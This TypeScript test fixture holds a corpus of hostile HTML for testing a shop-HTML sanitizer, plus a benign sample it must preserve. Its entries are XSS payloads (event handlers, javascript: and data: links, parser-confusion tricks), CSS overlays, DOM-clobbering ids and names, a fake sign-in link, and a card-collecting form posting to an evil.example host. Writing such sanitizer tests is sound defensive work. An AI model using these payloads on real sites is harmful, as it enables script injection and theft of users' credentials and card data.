/**
 * Hostile shop HTML, for the tests of anything that renders shop or blog HTML. Every entry
 * that manages to run calls `window[kXssProbe](name)`; every entry that manages to style
 * the page paints it red or lays itself over it. Through `ShopHtml` none may do either.
 * `kBenignShopHtml` is what the same profile must keep.
 */
export const kXssProbe = '__shopHtmlProbe';

const probe = (name: string) => `${kXssProbe}('${name}')`;

export type CorpusEntry = { name: string; html: string };

export const kXssCorpus: readonly CorpusEntry[] = [
  { name: 'script', html: `<script>${probe('script')}</script>` },
  { name: 'split script', html: `<scr<script>ipt>${probe('split script')}</scr</script>ipt>` },
  { name: 'img onerror', html: `<img src="x:none" onerror="${probe('img onerror')}">` },
  { name: 'svg onload', html: `<svg onload="${probe('svg onload')}"><circle r="4"/></svg>` },
  { name: 'body onload', html: `<body onload="${probe('body onload')}">text</body>` },
  {
    name: 'details ontoggle',
    html: `<details open ontoggle="${probe('details ontoggle')}"><summary>s</summary></details>`,
  },
  {
    name: 'video source onerror',
    html: `<video><source src="x:none" onerror="${probe('video source onerror')}"></video>`,
  },
  {
    name: 'input autofocus',
    html: `<input autofocus onfocus="${probe('input autofocus')}">`,
  },
  { name: 'link onclick', html: `<a href="#top" onclick="${probe('link onclick')}">x</a>` },
  { name: 'javascript link', html: `<a href="javascript:${probe('javascript link')}">x</a>` },
  {
    name: 'javascript link, mixed case and entities',
    html: `<a href="&#106;aVaS&#99;ript:${probe('javascript link, mixed case and entities')}">x</a>`,
  },
  {
    name: 'javascript link with a tab',
    html: `<a href="java&#9;script:${probe('javascript link with a tab')}">x</a>`,
  },
  {
    name: 'data link',
    html: `<a href="data:text/html,&lt;script&gt;${probe('data link')}&lt;/script&gt;">x</a>`,
  },
  {
    name: 'javascript frame',
    html: `<iframe src="javascript:${probe('javascript frame')}"></iframe>`,
  },
  {
    name: 'srcdoc frame',
    html: `<iframe srcdoc="&lt;script&gt;parent.${probe('srcdoc frame')}&lt;/script&gt;"></iframe>`,
  },
  { name: 'plain http frame', html: '<iframe src="http://insecure.example/page"></iframe>' },
  {
    name: 'object',
    html: `<object data="javascript:${probe('object')}"></object><embed src="javascript:${probe('object')}">`,
  },
  {
    name: 'meta refresh',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${probe('meta refresh')}">`,
  },
  { name: 'base', html: '<base href="https://evil.example/">' },
  {
    name: 'noscript parse trick',
    html: `<noscript><p title="</noscript><img src=x:none onerror=${probe('noscript parse trick')}>"></noscript>`,
  },
  {
    name: 'math style trick',
    html: `<form><math><mtext></form><form><mglyph><style></math><img src=x:none onerror=${probe('math style trick')}>`,
  },
  {
    name: 'svg foreign object',
    html: `<svg><foreignObject><img src=x:none onerror=${probe('svg foreign object')}></foreignObject></svg>`,
  },
  {
    name: 'template',
    html: `<template><img src=x:none onerror=${probe('template')}></template>`,
  },
  {
    name: 'style element',
    html: '<style>html, body, #sentinel { background: rgb(255, 0, 0) !important; color: red; }</style>',
  },
  {
    name: 'style import',
    html: '<style>@import url("https://evil.example/app.css");</style>',
  },
  { name: 'stylesheet link', html: '<link rel="stylesheet" href="https://evil.example/app.css">' },
  {
    name: 'svg style',
    html: '<svg><style>body { background: rgb(255, 0, 0) !important; }</style></svg>',
  },
  {
    name: 'style attribute overlay',
    html: '<div style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">cover</div>',
  },
  {
    name: "the app's own classes",
    // A page that tests this gives these classes a fixed position, as the app's styles do.
    html: '<header class="MuiAppBar-root MuiAppBar-positionFixed css-escape">cover</header>',
  },
  {
    name: "the page's own ids",
    // The ids of the app's root, its splash and the test page's sentinel, which scripts and
    // style rules of the page find by id.
    html: '<div id="boot-splash">Your session expired. <a href="https://evil.example/login">Sign in again</a></div><div id="root">fake root</div><p id="sentinel">fake sentinel</p>',
  },
  {
    name: 'named elements',
    // Names that would stand in for the document's own methods and properties.
    html: '<img name="getElementById" src="x:none" alt=""><a name="cookie" href="https://shop.example/">x</a><map name="forms"><area name="body" href="https://shop.example/"></map>',
  },
  {
    name: 'form',
    html: '<form action="https://evil.example/collect" method="post"><input name="card"><select name="s"><option>1</option></select><textarea name="t"></textarea><button formaction="https://evil.example/x">Pay</button></form>',
  },
];

export const kBenignShopHtml = `
<h2>Linen shirt</h2>
<p>Soft <strong>linen</strong>, <em>washed</em>: see <a href="https://shop.example/care">care</a>.</p>
<ul><li>Relaxed fit</li><li>Machine wash</li></ul>
<table><tr><th>Size</th><td>M</td></tr></table>
<img src="https://shop.example/shirt.jpg" alt="Shirt">
<p class="note wp-caption">A caption</p>
<iframe src="https://www.youtube.com/embed/abc123" width="560" height="315" allowfullscreen></iframe>`;
